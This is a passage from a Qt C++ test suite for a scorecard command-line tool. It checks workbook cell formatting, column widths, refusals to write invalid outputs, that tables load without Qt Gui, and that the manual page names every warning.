        for (qsizetype r = 0; r < rows.size(); ++r) {
            const QJsonArray cells = rows.at(r).toArray();
            QCOMPARE(cells.size(), header.size());
            // Row 0 is compared with the header and each later row with its expected record.
            const QStringList &fields = r == 0 ? header : wanted.at(r - 1);
            for (qsizetype c = 0; c < cells.size(); ++c) {
                const QJsonObject cell = cells.at(c).toObject();
                const QString where =
                    QStringLiteral("%1!%2%3").arg(name, columnLetters(int(c))).arg(r + 1);
                QVERIFY2(asCsvField(cell) == fields.at(c),
                         qPrintable(QStringLiteral("%1: %2, not %3")
                                        .arg(where, asCsvField(cell), fields.at(c))));
                // Header cells are bold.
                if (r == 0)
                    QVERIFY2(cell.value("bold").toBool(), qPrintable(where));
                // Points: an item's column of a summary, both sides of an item
                // compared.
                const bool points = r > 0 && cell.value("value").isDouble() &&
                                    name != QLatin1String("Statistics") &&
                                    ((summary && header.at(c).startsWith(QLatin1String("item"))) ||
                                     (!summary && fields.first().front().isDigit() &&
                                      (header.at(c) == QLatin1String("earlier") ||
                                       header.at(c) == QLatin1String("later"))));
                const auto [fill, font] = pointsLook(cell.value("value").toInt());
                // A points cell must have its pointsLook fill and font. Any other cell must have
                // no solid fill, and its font is not checked.
                QVERIFY2(cell.value("fill").toString() == (points ? fill : QString()) &&
                             (!points || cell.value("font").toString() == font),
                         qPrintable(QStringLiteral("%1: fill %2, font %3")
                                        .arg(where, cell.value("fill").toString(),
                                             cell.value("font").toString())));
            }
        }
        // Wide enough for the longest text of a column, up to a limit.
        const QJsonObject widths = sheet.value("widths").toObject();
        // The longest text of a column is at least its header. The width must reach that length,
        // capped at 60, and stay at or under 64.
        for (qsizetype c = 0; c < header.size(); ++c) {
            qsizetype longest = header.at(c).size();
            for (const QStringList &fields : wanted)
                longest = std::max(longest, fields.at(c).size());
            const double width = widths.value(columnLetters(int(c))).toDouble();
            QVERIFY2(width >= std::min(double(longest), 60.0) && width <= 64.0,
                     qPrintable(QStringLiteral("%1 column %2: %3 for %4 characters")
                                    .arg(name, columnLetters(int(c)))
                                    .arg(width)
                                    .arg(longest)));
        }
    }
}

void TestCli::workbookRefusals_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QByteArray>("existing"); // the output's bytes before, or none
    QTest::addColumn<QByteArray>("errors");

    ScFile longName = bigFile();
    longName.provider = QByteArray(40000, 'p');
    write(QStringLiteral("long-provider.sc"), longName.bytes());
    // Row 1 is the header, row 2 e1.sc and row 3 long-provider.sc, whose 40000 characters are more
    // than a cell's 32767.
    QTest::newRow("a provider longer than a cell holds")
        << QStringList{"summary", "e1.sc", "long-provider.sc", "-o", "long.xlsx"} << QByteArray()
        << QByteArray("long.xlsx: the provider of row 3 (long-provider.sc) on the sheet "
                      "BigMunicipality has 40000 characters; a workbook cell holds at most "
                      "32767\n");
    QTest::newRow("over a scorecard named .xlsx")
        << QStringList{"summary", "e1.sc", "-o", "kept.xlsx"} << bigFile().bytes()
        << QByteArray("kept.xlsx: it is a scorecard file; an output never replaces one\n");
    QTest::newRow("compare's workbook refused with its files")
        << QStringList{"compare", "e1.sc", "bad.sc", "-o", "refused.xlsx"} << QByteArray()
        << QByteArray("bad.sc: line 15: ''x'' is not a valid integer value\n");
}

// A workbook that cannot be made whole is not written at all.
void TestCli::workbookRefusals()
{
    QFETCH(QStringList, arguments);
    QFETCH(QByteArray, existing);
    QFETCH(QByteArray, errors);

    // The output is the last argument in every row.
    const QString output = arguments.last();
    QFile::remove(path(output));
    if (!existing.isEmpty())
        write(output, existing);
    const Run result = run(arguments);
    QCOMPARE(result.err, errors);
    QCOMPARE(result.exitCode, 1);
    QCOMPARE(result.out, QByteArray());
    // With nothing there before, nothing may be there after. An existing scorecard keeps its
    // bytes.
    if (existing.isEmpty())
        QVERIFY(!QFileInfo::exists(path(output)));
    else
        QCOMPARE(contents(output), existing);
}

void TestCli::tablesRunOnQtCore_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<bool>("gui");

    QTest::newRow("summary workbook")
        << QStringList{"summary", "e1.sc", "-o", "core.xlsx"} << false;
    QTest::newRow("compare table")
        << QStringList{"compare", "e1.sc", "e2.sc", "-o", "core.csv"} << false;
    // The output option's other spellings, --output= and -o joined to its value, must work as -o
    // does.
    QTest::newRow("compare workbook, --output=")
        << QStringList{"compare", "e1.sc", "e2.sc", "--output=core.xlsx"} << false;
    QTest::newRow("trend workbook") << QStringList{"trend", "e1.sc", "-ocore.xlsx"} << false;
    QTest::newRow("trend chart") << QStringList{"trend", "e1.sc", "-o", "core.svg"} << true;
}

// Tables and workbooks of thousands of files need no fonts: Qt Gui is
// loaded only for what is drawn.
void TestCli::tablesRunOnQtCore()
{
    QFETCH(QStringList, arguments);
    QFETCH(bool, gui);

    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // LD_DEBUG=files makes the glibc dynamic loader report each library it loads on standard
    // error. libQt6Gui.so appears there exactly when Qt Gui is loaded.
    environment.insert(QStringLiteral("LD_DEBUG"), QStringLiteral("files"));
    const Run result = run(arguments, environment);
    QCOMPARE(result.exitCode, 0);
    QCOMPARE(result.err.contains("libQt6Gui.so"), gui);
}

void TestCli::manualNamesEveryWarning_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QByteArray>("warning"); // a part of check's warning
    QTest::addColumn<QString>("manual");     // the words the manual page gives it

    QByteArray cut = bigFile().bytes();
    cut.chop(7);
    ScFile stateless = bigFile();
    // An option state of 5, neither accepted value.
    stateless.states[3] = 5;
    ScFile odd = smallFile();
    odd.points[1] = "999";
    ScFile contact = bigFile();
    // A contact line of 5000 digits, over the 4096-character limit the warning names.
    contact.contacts[1] = QByteArray(5000, '7');

    QTest::newRow("option state") << stateless.bytes()
                                  << QByteArray("option state 5 is neither 16384 nor 17408")
                                  << "an option state that is neither 16384 nor 17408";
    QTest::newRow("points no option offers")
        << odd.bytes() << QByteArray("no option of item 2 is worth 999 points")
        << "a points value that none of its item's options offers";
    QTest::newRow("contact line too long")
        << contact.bytes()
        << QByteArray("the contact line is longer than 4096 characters; the rest is not read")
        << "a contact line longer than 4,096 characters";
    // cut + "174" also draws the option-state warning; this row looks only for the missing line
    // end.
    QTest::newRow("no line end at the end")
        << cut + "174" << QByteArray("the last line has no line end")
        << "a last line without its line end";
    // A line after a whole big scorecard.
    QTest::newRow("lines after the last")
        << bigFile().bytes() + "more\r\n"
        << QByteArray("a line after the last line of the scorecard") << "lines after the last";
}

// Every warning check prints is described in the manual page.
void TestCli::manualNamesEveryWarning()
{
    QFETCH(QByteArray, file);
    QFETCH(QByteArray, warning);
    QFETCH(QString, manual);

    write(QStringLiteral("warned.sc"), file);
    const Run result = run({"check", "warned.sc"});
    QCOMPARE(result.exitCode, 0);
    QVERIFY2(result.err.contains(warning), result.err.constData());

    // QUORVAL_SOURCE_DIR is the source folder, a string macro from the build; the page is read
    // from there, not installed.
    QFile page(QStringLiteral(QUORVAL_SOURCE_DIR "/packaging/man/quorval-cli.1"));
    QVERIFY(page.open(QIODevice::ReadOnly | QIODevice::Text));
    // The page's text without its requests and escapes, on one line.
    QStringList words;
    // Comment lines starting .\" are skipped, the request word of other dot lines is dropped, and
    // \- becomes a plain hyphen.
    for (QString line : QString::fromUtf8(page.readAll()).split(QLatin1Char('\n'))) {
        if (line.startsWith(QLatin1String(".\\\"")))
            continue;
        if (line.startsWith(QLatin1Char('.')))
            line = line.section(QLatin1Char(' '), 1);
        words.append(line.replace(QLatin1String("\\-"), QLatin1String("-")));
    }
    // Joined and simplified, a phrase that wraps across lines of the page still matches.
    const QString text = words.join(QLatin1Char(' ')).simplified();
    QVERIFY2(text.contains(manual), qPrintable(manual));
}

// QTEST_MAIN makes main() run every private slot of TestCli, with initTestCase first and
// cleanupTestCase last.
QTEST_MAIN(TestCli)
#include "tst_cli.moc"
